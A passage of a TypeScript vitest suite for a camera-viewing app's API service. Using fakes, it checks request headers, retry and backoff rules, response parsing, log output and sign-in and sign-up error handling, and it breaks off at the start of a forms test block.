/*
 * Pins down the API service's contract against fakes: what it sends, when it repeats a request,
 * how it reads answers, what it logs and what it returns or raises on failure. `harness` wires a
 * service to a fake session, telemetry and launcher and to a scripted HTTP client, and hands back
 * the arrays in which they record. A test usually queues answers, calls one operation, then
 * compares the recorded requests, waits and log lines with complete expected lists. Time is
 * simulated, so retries and time-outs finish at once. A few tests put the real HTTP client in
 * between to check its handling of 401 and 426.
 */
import { describe, expect, it, vi } from 'vitest';
import { FakeUrlLauncher } from '../platform/url_launcher';
import { KestrelixApiService, RequestTimeoutError } from './api_service';
import type { ApiServiceDeps, SessionPort, TelemetryPort } from './api_service';
import { AppHttpClient, HttpTransportError } from './authenticated_http_client';
import type { HttpRequest } from './authenticated_http_client';
import { ForceUpdateController } from './force_update_controller';
import { BackendSyncException } from './supabase_client';
import type { JsonObject } from '../lib/json';
import type { SelectOptions } from './supabase_client';
import { captureLogLines } from '../testing/log_capture';

const BASE = 'https://api.example';
/**
 * Shaped like a token so that it can be searched for: the log test near the end requires that this
 * text never appears in a line.
 */
const ACCESS = 'eyJhbGciOi.access-token.sig';
const DEVICE = { 'x-app-context': 'viewer', 'X-Device-OS': 'android', 'X-App-Version': '1.4.2+15' };

/**
 * What one request meets: a response to return, an error to reject with, or 'hang', where no
 * answer comes and the attempt's time limit runs out.
 */
type Answer = Response | Error | 'hang';

/**
 * Records calls in order and answers from fields that a test sets beforehand. By default it is
 * signed in with both a token and a user id, which tests clear separately because operations
 * differ in which one they require.
 */
class FakeSession implements SessionPort {
  accessToken: string | null = ACCESS;
  userId: string | null = 'user-1';
  userEmail: string | null = 'viewer@example.com';
  userMeta: JsonObject | null = { role: 'viewer' };
  /**
   * Counted apart from `calls`, so token look-ups do not clutter the exact comparisons of database
   * and session calls.
   */
  tokenCalls = 0;
  readonly calls: Array<[string, ...unknown[]]> = [];
  /**
   * One entry per `select`, taken from the front; once they run out, a select finds no rows.
   */
  selectAnswers: JsonObject[][] = [];
  rpcAnswer: unknown = [];
  /**
   * When set, the account and database methods raise this very object, after recording the call.
   * Token look-up and `setSession` are not affected.
   */
  failWith: Error | null = null;

  async getValidAccessToken() {
    this.tokenCalls++;
    return this.accessToken;
  }
  /**
   * Only records its arguments. The fields above keep their values, so signing in does not change
   * which token later requests carry.
   */
  setSession(
    accessToken: string,
    email: string | null,
    refreshToken: string | null | undefined,
    role: string | null,
    userId: string | null,
  ) {
    this.calls.push(['setSession', accessToken, email, refreshToken, role, userId]);
  }
  async verifyOTP(email: string, token: string, type?: string) {
    this.calls.push(['verifyOTP', email, token, type]);
    if (this.failWith) throw this.failWith;
    return {};
  }
  async resendOTP(email: string) {
    this.calls.push(['resendOTP', email]);
    if (this.failWith) throw this.failWith;
  }
  async resetPasswordForEmail(email: string) {
    this.calls.push(['resetPasswordForEmail', email]);
    if (this.failWith) throw this.failWith;
  }
  async updatePassword(password: string) {
    this.calls.push(['updatePassword', password]);
    if (this.failWith) throw this.failWith;
  }
  async select(table: string, options?: SelectOptions) {
    this.calls.push(['select', table, options]);
    if (this.failWith) throw this.failWith;
    // Taking the answers one by one lets consecutive reads differ, as when the first finds no own
    // rating and the second does.
    return this.selectAnswers.shift() ?? [];
  }
  async insert(table: string, row: JsonObject) {
    this.calls.push(['insert', table, row]);
    if (this.failWith) throw this.failWith;
    return row;
  }
  async update(table: string, values: JsonObject, id: string | number) {
    this.calls.push(['update', table, values, id]);
    if (this.failWith) throw this.failWith;
    return values;
  }
  async rpc(fn: string) {
    this.calls.push(['rpc', fn]);
    if (this.failWith) throw this.failWith;
    return this.rpcAnswer;
  }
}

class FakeTelemetry implements TelemetryPort {
  /**
   * A copy, so that changing one test's headers cannot reach the shared constant.
   */
  deviceHeaders: Record<string, string> = { ...DEVICE };
  readonly tracked: Array<[string, string, JsonObject]> = [];
  sessionsStarted = 0;
  track(eventType: string, eventName: string, eventData: JsonObject = {}) {
    this.tracked.push([eventType, eventName, eventData]);
  }
  async startSession() {
    this.sessionsStarted++;
  }
}

/**
 * `answers` is the very array the fake client reads from, and `random` is an object so that a test
 * can change its value after the service has been built.
 */
interface Harness {
  api: KestrelixApiService;
  session: FakeSession;
  telemetry: FakeTelemetry;
  launcher: FakeUrlLauncher;
  sent: HttpRequest[];
  waits: number[];
  limits: number[];
  answers: Answer[];
  random: { value: number };
}

function json(body: unknown, status = 200): Response {
  return new Response(JSON.stringify(body), { status });
}

/**
 * Builds a service whose HTTP client works through `answers` in order and repeats the last one for
 * as long as requests keep coming. One 503 therefore stands for a server that stays down, while
 * 'hang' three times and then a response stands for one that recovers.
 */
function harness(answers: Answer[] = []): Harness {
  const session = new FakeSession();
  const telemetry = new FakeTelemetry();
  const launcher = new FakeUrlLauncher();
  const sent: HttpRequest[] = [];
  const waits: number[] = [];
  const limits: number[] = [];
  const random = { value: 0.5 };
  const timers: Array<() => void> = [];
  const deps: Partial<ApiServiceDeps> = {
    session,
    telemetry: () => telemetry,
    launcher,
    apiBaseUrl: () => BASE,
    http: () => ({
      send: (request) => {
        // The headers are copied so that the record shows them as they were at the moment of
        // sending, whatever happens to the object later.
        sent.push({ ...request, headers: { ...request.headers } });
        // The last answer is never removed, which is what makes it repeat.
        const answer = answers.length > 1 ? answers.shift() : answers[0];
        // With no answers queued, a request gets a 200 with an empty object.
        if (answer === undefined) return Promise.resolve(json({}));
        // Relies on the service starting the attempt's timer before it sends: the newest timer is
        // then the one for this request. The promise never settles, so only the timer can end the
        // attempt.
        if (answer === 'hang') {
          // the attempt's time limit runs out while this request is outstanding
          timers[timers.length - 1]?.();
          return new Promise<Response>(() => {});
        }
        // Cloned because the last answer may be returned several times and a body can be read only
        // once.
        return answer instanceof Error ? Promise.reject(answer) : Promise.resolve(answer.clone());
      },
    }),
    // Resolves at once and keeps the requested delay, so backoff can be checked without waiting.
    sleep: async (ms) => {
      waits.push(ms);
    },
    random: () => random.value,
    // The callback is kept, not scheduled. It runs only when a 'hang' answer fires it, and
    // cancelling does nothing.
    startTimer: (ms, fn) => {
      limits.push(ms);
      timers.push(fn);
      return () => {};
    },
  };
  return {
    api: new KestrelixApiService(deps),
    session,
    telemetry,
    launcher,
    sent,
    waits,
    limits,
    answers,
    random,
  };
}

/**
 * Shared by the tests below, many of which compare it as a whole; an unexpected extra log line
 * fails them.
 */
const lines = captureLogLines();

describe('_request', () => {
  it('sends the headers in order, device headers replacing in place, then the token', async () => {
    const h = harness([json({ ok: true })]);
    // `x-app-context` is one of the service's own headers. The device value must replace it
    // without moving it, as assigning to an existing object key does.
    h.telemetry.deviceHeaders = { 'x-app-context': 'viewer-from-device', 'X-Device-OS': 'android' };
    const response = await h.api._request('POST', '/api/auth/apply-referral', {
      body: { referralCode: 'R1' },
    });

    expect(response).toEqual({ status: 200, body: '{"ok":true}' });
    const request = h.sent[0];
    expect(request.url).toBe(`${BASE}/api/auth/apply-referral`);
    expect(request.body).toBe('{"referralCode":"R1"}');
    // Compared as entries because object equality would ignore the order.
    expect(Object.entries(request.headers)).toEqual([
      ['Content-Type', 'application/json'],
      ['x-app-context', 'viewer-from-device'],
      ['X-Device-OS', 'android'],
      ['Authorization', `Bearer ${ACCESS}`],
    ]);
    // One attempt was made, so one 15-second limit was requested.
    expect(h.limits).toEqual([15_000]);
  });

  it.each([
    ['not authenticated', false, ACCESS, 0],
    ['authenticated without a session', true, null, 1],
  ])('%s goes out without Authorization', async (_label, requiresAuth, token, tokenCalls) => {
    // With `requiresAuth` false the session holds a token but is not even asked for it, hence 0
    // calls. In the other case it is asked once, gives null, and the header is left out instead of
    // carrying an empty value.
    const h = harness();
    h.session.accessToken = token;
    await h.api._request('GET', '/api/cameras/favorites', { requiresAuth });
    expect(h.sent[0].headers.Authorization).toBeUndefined();
    expect(h.session.tokenCalls).toBe(tokenCalls);
  });

  it('uses a path that starts with http as the whole URL, and sends no body with GET', async () => {
    const h = harness();
    // The body is supplied on purpose: a GET must drop it.
    await h.api._request('GET', 'https://other.example/x', { body: { ignored: true } });
    expect(h.sent[0].url).toBe('https://other.example/x');
    expect(h.sent[0].body).toBeUndefined();
  });

  // The check is case-sensitive, so 'get' is refused like an unknown method. It comes before the
  // token look-up, which could otherwise do work for a request that will never be sent.
  it.each(['DELETE', 'PUT', 'get'])('refuses %s without sending or asking for a token', async (method) => {
    const h = harness();
    await expect(h.api._request(method, '/api/x')).rejects.toThrow(
      new RangeError('Unsupported method: ' + method),
    );
    expect(h.sent).toEqual([]);
    expect(h.session.tokenCalls).toBe(0);
  });

  it('returns the fourth answer after three time-outs, waiting about 1, 2 and 4 seconds', async () => {
    // Three attempts hang and the fourth is answered, which is the last chance: four attempts with
    // three waits between them.
    const h = harness(['hang', 'hang', 'hang', json({ user: {} })]);
    const response = await h.api._request('GET', '/api/auth/me?x=1');
    expect(response.status).toBe(200);
    expect(h.waits).toEqual([1000, 2000, 4000]);
    expect(h.limits).toEqual([15_000, 15_000, 15_000, 15_000]);
    expect(lines).toEqual([
      '[API] Retrying on GET /api/auth/me?x=1 due to: Request timed out after 15 seconds',
      '[API] Retrying on GET /api/auth/me?x=1 due to: Request timed out after 15 seconds',
      '[API] Retrying on GET /api/auth/me?x=1 due to: Request timed out after 15 seconds',
    ]);
    // the same request each time, token fetched once
    expect(new Set(h.sent.map((r) => JSON.stringify(r.headers))).size).toBe(1);
    expect(h.session.tokenCalls).toBe(1);
  });

  it('raises "HTTP 503" after four attempts of a 503 to a read', async () => {
    const h = harness([new Response('busy', { status: 503 })]);
    // A 5xx to a read counts as a failed attempt. When the attempts are used up, the caller gets
    // an error and not the 503 response.
    await expect(h.api._request('GET', '/api/auth/me')).rejects.toThrow('HTTP 503');
    expect(h.sent).toHaveLength(4);
    // Three lines for four attempts, because a line is written when a retry follows and the last
    // failure has none.
    expect(lines).toEqual(Array(3).fill('[API] Retrying on GET /api/auth/me due to: HTTP 503'));
  });

  // `notSent` marks a failure that happened before the request could reach the server. That is the
  // one condition under which a write may be repeated, because nothing can have been carried out
  // yet.
  const refused = () => new HttpTransportError('Connection failed: connect ECONNREFUSED', { notSent: true });
  // [failure, attempts of a GET, attempts of a POST or a PATCH, what each attempt meets]
  it.each([
    ['a time-out', 4, 1, 'hang' as Answer],
    [
      'a transport error once sending may have begun',
      4,
      1,
      new HttpTransportError('Connection failed: reset'),
    ],
    ['a refused connection', 4, 4, refused()],
    ['a 500', 4, 1, new Response('', { status: 500 })],
    ['a 503', 4, 1, new Response('', { status: 503 })],
    ['an error mentioning HTTP 5xx', 4, 1, new Error('upstream said HTTP 502')],
    ['an abort by time', 4, 1, new DOMException('timed out', 'TimeoutError')],
    ['a 404 (returned)', 1, 1, new Response('', { status: 404 })],
    ['a 426 (returned)', 1, 1, new Response('', { status: 426 })],
    ['a type error', 1, 1, new TypeError('bad payload')],
    ['another error', 1, 1, new Error('something else')],
  ])('%s: a read is tried %i time(s), a write %i', async (_label, reads, writes, answer) => {
    for (const [method, attempts] of [
      ['GET', reads],
      ['POST', writes],
      ['PATCH', writes],
    ] as const) {
      // A new harness per method, so attempts are counted from zero. The shared answer survives
      // several uses because the harness clones responses.
      const h = harness([answer]);
      // Some rows end in a returned response and others in an error. Either is accepted here, as
      // only the number of attempts matters.
      await h.api._request(method, '/api/x', { body: {} }).catch(() => undefined);
      expect(h.sent.map((r) => r.method)).toEqual(Array<string>(attempts).fill(method));
      // One wait between two attempts and none after the last.
      expect(h.waits).toHaveLength(attempts - 1);
    }
  });

  it('reports a write that timed out at once, without a retry line', async () => {
    // The second answer would make a repeated write succeed, so the rejection below shows that
    // none was tried. The server may already have carried out the first request, and a second
    // favourite toggle would undo it.
    const h = harness(['hang', json({ favorited: true })]);
    await expect(h.api._request('POST', '/api/cameras/c1/favorite', { body: {} })).rejects.toBeInstanceOf(
      RequestTimeoutError,
    );
    expect(h.sent).toHaveLength(1);
    expect(lines).toEqual([]);
  });

  it('sends a write again while its connection is refused, and returns the answer that follows', async () => {
    // Two refusals and then an answer: three sends, with waits of 1000 and 2000 ms between them.
    const h = harness([refused(), refused(), json({ favorited: true })]);
    const response = await h.api._request('POST', '/api/cameras/c1/favorite', { body: {} });
    expect(response).toEqual({ status: 200, body: '{"favorited":true}' });
    expect(h.waits).toEqual([1000, 2000]);
    expect(lines).toEqual(
      Array(2).fill(
        '[API] Retrying on POST /api/cameras/c1/favorite due to: Connection failed: connect ECONNREFUSED',
      ),
    );
  });

  // The delay doubles from 1000 ms, is scaled by 0.75 + u / 2 and is capped at 4000. For u = 0.999
  // the factor is 1.2495: attempt 1 waits 1249.5, attempt 2 waits 2499, and attempt 3 would wait
  // 4998 but is cut to 4000. For u = 0 the factor is 0.75, giving 750, 1500 and 3000.
  it.each([
    [0, [750, 1500, 3000]],
    [0.5, [1000, 2000, 4000]],
    [0.999, [1249.5, 2499, 4000]],
  ])('with random %f waits %j', (u, expected) => {
    const h = harness();
    h.random.value = u;
    expect([1, 2, 3].map((n) => h.api._retryDelay(n))).toEqual(expected);
  });

  it('gives the time-out error after the fourth time-out', async () => {
    const h = harness(['hang']);
    // The class matters to callers, who can tell a time-out from other failures without reading
    // the message.
    await expect(h.api._request('GET', '/api/cameras')).rejects.toBeInstanceOf(RequestTimeoutError);
  });
});

describe('cameras', () => {
  it('asks with six decimals and a whole radius, and maps the rows', async () => {
    const h = harness([json({ cameras: [{ id: 'c1', name: 'Harbour', pricePerMinute: 2 }] })]);
    const response = await h.api.fetchCameras(6.8, -58.15, 8000);
    // Fixed decimals give the query one stable form: 6.8 becomes 6.800000, while the radius is
    // written without a fraction.
    expect(h.sent[0].url).toBe(`${BASE}/api/cameras?lat=6.800000&lng=-58.150000&radius=8000`);
    expect(response.cameras.map((c) => [c.id, c.name, c.pricePerMinute])).toEqual([['c1', 'Harbour', 2]]);
  });

  // A row with a wrongly typed id, here the number 7, empties the whole answer, good rows
  // included. This differs from an unbillable price, which costs only its own row in the next
  // test.
  it.each([
    ['a bad row', json({ cameras: [{ id: 'c1' }, { id: 7 }] })],
    ['null cameras', json({ cameras: null })],
    ['HTML', new Response('<html>', { status: 200 })],
  ])('%s gives an empty answer without a log line', async (_label, answer) => {
    const h = harness([answer]);
    expect((await h.api.fetchCameras(1, 2, 5000)).cameras).toEqual([]);
    expect(lines).toEqual([]);
  });

  it('leaves out a camera whose price cannot be billed and keeps the rest of the list', async () => {
    // Written as raw text because `JSON.stringify` would turn Infinity into null. Parsed, 1e999
    // becomes Infinity, so c2 is dropped, as is c4 with its negative price. The rows without a
    // price stay, and so does the id that ends in a lone surrogate.
    const body =
      '{"cameras":[{"id":"c1"},{"id":"c2","pricePerMinute":1e999},{"id":"c3\\ud800"},{"id":"c4","pricePerMinute":-2}]}';
    const h = harness([new Response(body, { status: 200 })]);
    expect((await h.api.fetchCameras(1, 2, 5000)).cameras.map((c) => c.id)).toEqual(['c1', 'c3\ud800']);
  });

  it('a refused request raises instead of answering no cameras', async () => {
    const h = harness([new Response('nope', { status: 404 })]);
    // Callers can thus tell a failed search from an area without cameras.
    await expect(h.api.fetchCameras(1, 2, 5000)).rejects.toThrow('Failed to load cameras (HTTP 404)');
  });

  it.each([
    ['a list', json({ favorites: ['c1', 2] }), ['c1', '2']],
    ['null', json({ favorites: null }), []],
    ['a 404, at the first attempt', new Response('', { status: 404 }), []],
  ])('favourite ids from %s', async (_label, answer, expected) => {
    const h = harness([answer]);
    // Ids are turned into text, so the number 2 comes back as '2'.
    expect(await h.api.fetchFavoriteCameraIds()).toEqual(expected);
    // Neither an empty list nor a 404 is a reason to ask again.
    expect(h.sent).toHaveLength(1);
  });

  // Only a literal true counts as favourited. A text value, an absent field and a refusal all give
  // false, so the result alone does not separate "removed" from "failed".
  it.each([
    [json({ favorited: true }), true],
    [json({}), false],
    [json({ favorited: 'yes' }), false],
    [new Response('', { status: 401 }), false],
  ])('toggling a favourite answered %# gives %s', async (answer, expected) => {
    const h = harness([answer]);
    expect(await h.api.toggleFavoriteCamera('cam/1')).toBe(expected);
    // The slash in the id has to be escaped, or it would split the path into another segment.
    expect(h.sent[0].url).toBe(`${BASE}/api/cameras/cam%2F1/favorite`);
    expect(h.sent[0].body).toBe('{}');
  });

  it('builds the paths for a camera or purchase id with a lone surrogate instead of failing', async () => {
    const h = harness([json({ favorited: true })]);
    // `encodeURIComponent` raises on a lone surrogate, so it is first replaced by U+FFFD, whose
    // UTF-8 bytes appear in the path as %EF%BF%BD.
    expect(await h.api.toggleFavoriteCamera('c\ud800')).toBe(true);
    await h.api.reportCamera('c\udc00', 'poor_quality');
    await h.api.downloadReceipt('p\ud800');
    expect(h.sent.map((r) => r.url)).toEqual([
      `${BASE}/api/cameras/c%EF%BF%BD/favorite`,
      `${BASE}/api/cameras/c%EF%BF%BD/report`,
    ]);
    // A receipt is handed to the launcher and not requested by the service, which is why only two
    // requests were recorded above.
    expect(h.launcher.opened).toEqual([`${BASE}/api/auth/purchases/p%EF%BF%BD/receipt`]);
  });

  it('maps favourite rows from the database function, and needs a session for it', async () => {
    const h = harness();
    h.session.rpcAnswer = [
      { id: 'c9', name: 'Pier', latitude: 10.5, longitude: -3, is_online: true, isOccupied: true },
    ];
    const [camera] = await h.api.fetchFavoriteCamerasFull();
    // The online flag is read from the snake-case `is_online`. The camel-case `isOccupied` in this
    // row is not picked up, so that field stays false.
    expect([
      camera.id,
      camera.location.latitude,
      camera.location.longitude,
      camera.isOnline,
      camera.isOccupied,
    ]).toEqual(['c9', 10.5, -3, true, false]);
    h.session.userId = null;
    expect(await h.api.fetchFavoriteCamerasFull()).toEqual([]);
    // Still the one call from before: without a user id the database is not asked at all.
    expect(h.session.calls.filter((c) => c[0] === 'rpc')).toHaveLength(1);
  });

  it('reports with the reason and, only when given, the screenshot', async () => {
    const h = harness([json({}), json({})]);
    await h.api.reportCamera('c1', 'poor_quality');
    await h.api.reportCamera('c1', 'inappropriate_content', 'aGVsbG8=');
    // Without a screenshot the key is absent, not null.
    expect(h.sent.map((r) => r.body)).toEqual([
      '{"reason":"poor_quality"}',
      '{"reason":"inappropriate_content","screenshot":"aGVsbG8="}',
    ]);
    expect(lines).toEqual(['[ApiService] reportCamera status: 200', '[ApiService] reportCamera status: 200']);
  });

  it('a refused report logs status, body and error, and raises once, without retrying', async () => {
    const h = harness([new Response('oops', { status: 500 })]);
    await expect(h.api.reportCamera('c1', 'poor_quality')).rejects.toThrow('Server returned 500: oops');
    // A report is a write, so even a 500 is not retried.
    expect(h.sent).toHaveLength(1);
    // The status line is written for refusals and successes alike; the other two appear only on
    // failure.
    expect(lines).toEqual([
      '[ApiService] reportCamera status: 500',
      '[ApiService] reportCamera failed: oops',
      '[ApiService] reportCamera error: Server returned 500: oops',
    ]);
  });

  it('rating twice inserts once and then updates that row', async () => {
    const h = harness();
    // The select filters by camera alone, so the service has to look for the viewer's own row
    // itself. Someone else's row leads to an insert; in the second call the own row r1 is found
    // and updated by its id.
    h.session.selectAnswers = [
      [{ id: 'r0', viewer_id: 'someone-else' }],
      [{ id: 'r1', viewer_id: 'user-1' }],
    ];
    await h.api.rateCamera('c1', 4);
    await h.api.rateCamera('c1', 2);
    expect(h.session.calls).toEqual([
      ['select', 'camera_ratings', { filter: 'camera_id=eq.c1', select: 'id,viewer_id' }],
      ['insert', 'camera_ratings', { camera_id: 'c1', viewer_id: 'user-1', rating: 4 }],
      ['select', 'camera_ratings', { filter: 'camera_id=eq.c1', select: 'id,viewer_id' }],
      ['update', 'camera_ratings', { rating: 2 }, 'r1'],
    ]);
  });

  // Another viewer's rating is ignored, and 4.5 is treated as no rating because it is not a whole
  // number.
  it.each([
    [[{ id: 1, viewer_id: 'user-1', rating: 4 }], 4],
    [[{ id: 1, viewer_id: 'other', rating: 5 }], null],
    [[{ id: 1, viewer_id: 'user-1', rating: 4.5 }], null],
  ])('the own rating among %j is %s', async (rows, expected) => {
    const h = harness();
    h.session.selectAnswers = [rows];
    expect(await h.api.getUserRating('c1')).toBe(expected);
    expect(h.session.calls[0]).toEqual([
      'select',
      'camera_ratings',
      { filter: 'camera_id=eq.c1', select: 'id,viewer_id,rating' },
    ]);
  });

  it('rating needs a session', async () => {
    const h = harness();
    // The user id stays set, so it is the absent token alone that stops both calls before they
    // reach the database.
    h.session.accessToken = null;
    await h.api.rateCamera('c1', 3);
    expect(await h.api.getUserRating('c1')).toBeNull();
    expect(h.session.calls).toEqual([]);
  });
});

describe('account', () => {
  // Without a user object the answer counts as signed out, and other fields beside it are ignored.
  // With one, the status also carries the requested upgrade tier, null when the backend sends
  // none.
  it.each([
    ['missing user', { credits: 3 }, { active: false, expiry: null, tier: 'none' }],
    ['null user', { user: null }, { active: false, expiry: null, tier: 'none' }],
    [
      'a user',
      {
        user: { id: 'u' },
        subscription_active: true,
        subscription_end_date: '2025-01-01',
        subscription_tier: 'premium',
      },
      { active: true, expiry: '2025-01-01', tier: 'premium', upgrade_requested_tier: null },
    ],
  ])('subscription status with %s', async (_label, me, expected) => {
    const h = harness([json(me)]);
    expect(await h.api.getSubscriptionStatus()).toEqual(expected);
  });

  it('subscription status of a failing snapshot is inactive', async () => {
    // A type error is not retried, so the fallback comes after a single attempt. The line names
    // `getRawAuthMe` because the failure is caught there and the status merely sees no snapshot.
    const h = harness([new TypeError('boom')]);
    expect(await h.api.getSubscriptionStatus()).toEqual({ active: false, expiry: null, tier: 'none' });
    expect(lines).toEqual(['[ApiService] getRawAuthMe error: boom']);
  });

  // An unknown balance is null, which keeps it apart from a balance of zero.
  it.each([
    [{ credits: 12.5 }, 12.5],
    [{ credits: null }, null],
    [{}, null],
  ])('credits of %j are %s', async (me, expected) => {
    expect(await harness([json(me)]).api.fetchCredits()).toBe(expected);
  });

  it('credits given as text raise a type error', async () => {
    // Text is not converted, even when it looks like a number.
    await expect(harness([json({ credits: '12' })]).api.fetchCredits()).rejects.toThrow(TypeError);
  });

  it.each(['1e999', '-1e999'])(
    'credits of %s raise a type error instead of showing an endless balance',
    async (credits) => {
      // The number is put into raw text because `JSON.stringify` cannot write an infinite value;
      // parsing 1e999 gives Infinity.
      const answer = new Response(`{"credits":${credits}}`, { status: 200 });
      await expect(harness([answer]).api.fetchCredits()).rejects.toThrow(TypeError);
    },
  );

  it('purchases come back as objects; anything else is an empty list', async () => {
    expect(await harness([json({ purchases: [{ id: 1 }] })]).api.fetchPurchases()).toEqual([{ id: 1 }]);
    // One entry that is not an object discards the whole list.
    expect(await harness([json({ purchases: [1] })]).api.fetchPurchases()).toEqual([]);
    expect(await harness([json({ purchases: null })]).api.fetchPurchases()).toEqual([]);
    // Three calls but one line: only the wrongly typed entry is logged, while null counts as
    // having no purchases.
    expect(lines).toEqual(['[ApiService] fetchPurchases error: a purchase must be an object']);
  });

  it('recent sessions and saved locations need a user id; saving sends three reals', async () => {
    const h = harness();
    await h.api.fetchRecentSessions();
    await h.api.fetchSavedLocations();
    expect(await h.api.saveLocation('Home', 6.8, -58.15, 12)).toBe(true);
    // The sessions query names the viewer and asks for the ten newest. The saved-locations query
    // has no viewer filter, although the call needs a user id.
    expect(h.session.calls).toEqual([
      ['select', 'sessions', { filter: 'viewer_id=eq.user-1', order: 'started_at.desc', limit: 10 }],
      ['select', 'favorite_locations', { order: 'created_at.desc' }],
      [
        'insert',
        'favorite_locations',
        { viewer_id: 'user-1', name: 'Home', latitude: 6.8, longitude: -58.15, zoom: 12 },
      ],
    ]);
    h.session.userId = null;
    expect(await h.api.saveLocation('Home', 1, 2, 3)).toBe(false);
    expect(await h.api.fetchSavedLocations()).toEqual([]);
    // The count has not moved, so both calls gave up before touching the database.
    expect(h.session.calls).toHaveLength(3);
  });

  it('a failing database call logs and falls back', async () => {
    const h = harness();
    h.session.failWith = new Error('HTTP 500');
    expect(await h.api.saveLocation('Home', 1, 2, 3)).toBe(false);
    expect(await h.api.fetchSavedLocations()).toEqual([]);
    // Saving answers false and reading answers an empty list, so this log is the only trace of the
    // cause.
    expect(lines).toEqual([
      '[ApiService] saveLocation error: HTTP 500',
      '[ApiService] fetchSavedLocations error: HTTP 500',
    ]);
  });

  it.each([
    ['verifyOTP', (api: KestrelixApiService) => api.verifyOTP('a@b.c', '12345678', { type: 'recovery' })],
    ['resendOTP', (api: KestrelixApiService) => api.resendOTP('a@b.c')],
    ['resetPasswordForEmail', (api: KestrelixApiService) => api.resetPasswordForEmail('a@b.c')],
    ['updatePassword', (api: KestrelixApiService) => api.updatePassword('n3w-pass')],
  ])('%s passes the session client error through unchanged', async (_name, call) => {
    const h = harness();
    const error = new BackendSyncException('Token has expired or is invalid');
    h.session.failWith = error;
    // Identity is compared, not the message: the same object has to come through, so that callers
    // can still test its class.
    await expect(call(h.api)).rejects.toBe(error);
  });

  it('verifyOTP asks for a sign-up code by default', async () => {
    const h = harness();
    await h.api.verifyOTP('a@b.c', '12345678');
    // The type is filled in by the service. Other flows, such as password recovery, must name
    // theirs.
    expect(h.session.calls).toEqual([['verifyOTP', 'a@b.c', '12345678', 'signup']]);
  });
});

describe('sign-up and sign-in', () => {
  // The least a complete login answer holds here: both tokens and the profile from which email,
  // role and user id are taken.
  const loginAnswer = {
    token: ACCESS,
    refreshToken: 'refresh-1',
    profile: { userId: 'user-9', email: 'viewer@example.com', role: 'viewer' },
  };

  it('signs in with the backend session and starts telemetry', async () => {
    const h = harness([json(loginAnswer)]);
    await h.api.signIn('viewer@example.com', 'pw');
    expect(h.sent[0].url).toBe(`${BASE}/api/auth/login`);
    // The fake session does hold a token at this point, so the header is left out by choice of the
    // request and not for lack of one.
    expect(h.sent[0].headers.Authorization).toBeUndefined();
    expect(h.sent[0].body).toBe('{"email":"viewer@example.com","password":"pw"}');
    expect(h.session.calls).toEqual([
      ['setSession', ACCESS, 'viewer@example.com', 'refresh-1', 'viewer', 'user-9'],
    ]);
    expect(h.telemetry.sessionsStarted).toBe(1);
  });

  it('sends the authenticator code only when given', async () => {
    const h = harness([json(loginAnswer)]);
    await h.api.signIn('a@b.c', 'pw', { totpCode: '123456' });
    // Parsed before comparing, because the order of the keys does not matter here.
    expect(JSON.parse(h.sent[0].body ?? '')).toEqual({ email: 'a@b.c', password: 'pw', totpCode: '123456' });
  });

  // The two-factor answers arrive with status 200, so the flags have to be examined before
  // anything is stored. A reason that is an object is written out as JSON, and a null reason gives
  // way to the fallback text.
  it.each([
    ['two-factor required', json({ requiresTwoFactor: true }), 'requires_totp'],
    ['two-factor setup required', json({ requiresTwoFactorSetup: true }), 'requires_totp_setup'],
    [
      'a refusal with its reason',
      json({ error: 'Invalid login credentials' }, 401),
      'Invalid login credentials',
    ],
    ['a refusal without one', json({ error: null }, 400), 'Sign in failed'],
    ['a refusal with a structured reason', json({ error: { code: 7 } }, 400), '{"code":7}'],
  ])('%s raises %j and stores no session', async (_label, answer, message) => {
    const h = harness([answer]);
    await expect(h.api.signIn('a@b.c', 'pw')).rejects.toThrow(new Error(message));
    expect(h.session.calls).toEqual([]);
    expect(h.telemetry.sessionsStarted).toBe(0);
  });

  // A page like this can come from something between the app and the backend. Its text must not
  // end up in the error message, whatever the status says.
  const page = '<!DOCTYPE html><html><body><h1>Welcome to the network</h1></body></html>';
  it.each([
    ['an HTML page with 200', new Response(page, { status: 200 })],
    ['an HTML page with 404', new Response(page, { status: 404 })],
    ['a JSON list', json([1, 2])],
    ['an empty body', new Response('', { status: 200 })],
  ])('a login answered with %s raises the generic "Sign in failed"', async (_label, answer) => {
    const h = harness([answer]);
    await expect(h.api.signIn('a@b.c', 'pw')).rejects.toThrow(new Error('Sign in failed'));
    expect(h.session.calls).toEqual([]);
  });

  it.each([
    ['sign-in', (api: KestrelixApiService) => api.signIn('a@b.c', 'pw')],
    ['sign-up', (api: KestrelixApiService) => api.signUp('a@b.c', 'pw', 'Ann Lee')],
  ])('%s refused with a reason nested too deep to write raises a plain error', async (_label, run) => {
    // Assembled as text because the nesting is too deep for `JSON.stringify`. The service meets
    // the same limit when it writes the reason out, and must answer with the placeholder '[…]'
    // instead of letting a stack overflow escape.
    const depth = 20_000;
    const body = `{"error":${'['.repeat(depth)}${']'.repeat(depth)}}`;
    const h = harness([new Response(body, { status: 400 })]);
    await expect(run(h.api)).rejects.toThrow(new Error('[…]'));
    expect(h.session.calls).toEqual([]);
  });

  // An empty code and null are treated alike: the key is left out instead of being sent without
  // content.
  it.each([
    ['', undefined],
    [null, undefined],
    ['FRIEND1', 'FRIEND1'],
  ])('sign-up with referral code %j', async (code, expected) => {
    // Sign-up sends two requests, so the first answer is for the registration and the second for
    // the login that follows it.
    const h = harness([json({}), json(loginAnswer)]);
    await h.api.signUp('a@b.c', 'pw', 'Ann Lee', code);
    const body = JSON.parse(h.sent[0].body ?? '') as Record<string, unknown>;
    expect(Object.keys(body)).toEqual([
      'email',
      'password',
      'fullName',
      'role',
      ...(expected ? ['referralCode'] : []),
    ]);
    expect(body.role).toBe('viewer');
    expect(body.referralCode).toBe(expected);
    expect(h.sent[1].url).toBe(`${BASE}/api/auth/login`);
  });

  // The first two rows queue one answer, as a refused registration must stop before the login. In
  // the third, the backend's wording is mapped to the fixed code 'email_not_confirmed'; other
  // login failures keep their own message.
  it.each([
    ['a refused sign-up', [json({ error: 'Email already registered' }, 400)], 'Email already registered'],
    ['a refused sign-up without a reason', [new Response('<html>', { status: 409 })], 'Sign up failed'],
    [
      'an unconfirmed address',
      [json({}), json({ error: 'Email not confirmed' }, 400)],
      'email_not_confirmed',
    ],
    ['another sign-in failure', [json({}), json({ error: 'Locked' }, 403)], 'Locked'],
  ])('%s raises %j', async (_label, answers, message) => {
    await expect(harness(answers).api.signUp('a@b.c', 'pw', 'Ann')).rejects.toThrow(new Error(message));
  });
});

describe('forms', () => {
  it.each([
    ['a refusal', [json({ error: 'Invalid referral code' }, 400)], 'Invalid referral code'],
